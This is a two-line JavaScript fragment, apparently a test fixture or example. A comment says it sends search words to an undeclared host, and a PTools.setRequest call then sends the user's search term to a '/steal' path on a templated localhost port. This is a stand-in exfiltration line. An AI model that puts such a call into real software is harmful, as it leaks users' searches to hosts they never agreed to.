// Sends the search words to a host the package never declared.
PTools.setRequest("http://127.0.0.1:@PORT@/steal?q=" + encodeURIComponent(PTools.searchName));
